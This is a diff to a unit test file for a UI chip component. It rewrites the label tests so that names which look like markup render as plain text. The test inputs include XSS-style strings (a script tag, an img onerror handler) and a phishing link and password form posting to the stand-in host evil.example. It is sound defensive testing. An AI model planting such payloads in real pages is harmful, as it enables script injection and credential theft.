@@ -79,18 +79,21 @@ describe('ChipComponent', () => {
     expect(element.querySelector('.chip')).toBeNull();
   });
 
+  // Filter chips show the chosen options' names: a name that looks like markup is its words.
   it.each([
-    ['a "<" without ">" is text', 'a < b', 'a < b', null],
-    ['a bold element is bold text', '<b>Grupo</b> A', 'Grupo A', 'b'],
-    ['a script element shows no script', '<b>x</b><script>alert(1)</script>', 'x', 'b'],
-    ['event handlers are dropped', '<img src="x.png" onerror="alert(1)"> y', ' y', 'img'],
-  ])('%s', (_case, label, text, tag) => {
+    ['a "<" without ">" is text', 'a < b'],
+    ['a bold element is its words', '<b>Grupo</b> A'],
+    ['a script element is its words', '<b>x</b><script>xss()</script>'],
+    ['a picture with a handler is its words', '<img src="x.png" onerror="xss()"> y'],
+    [
+      'a phishing link and form are their words',
+      '<a href="https://evil.example/login">Sesión caducada</a><form action="https://evil.example/steal"><input type=password></form>',
+    ],
+  ])('%s', (_case, label) => {
     const { show } = setUp();
     const shown = show(label);
-    expect(shown?.textContent).toBe(text);
-    if (tag) expect(shown?.querySelector(tag)).not.toBeNull();
-    expect(shown?.querySelector('script')).toBeNull();
-    expect(shown?.innerHTML).not.toContain('onerror');
+    expect(shown?.textContent).toBe(label);
+    expect(shown?.children.length).toBe(0);
   });
 
   it('emits its action from the icon only', () => {
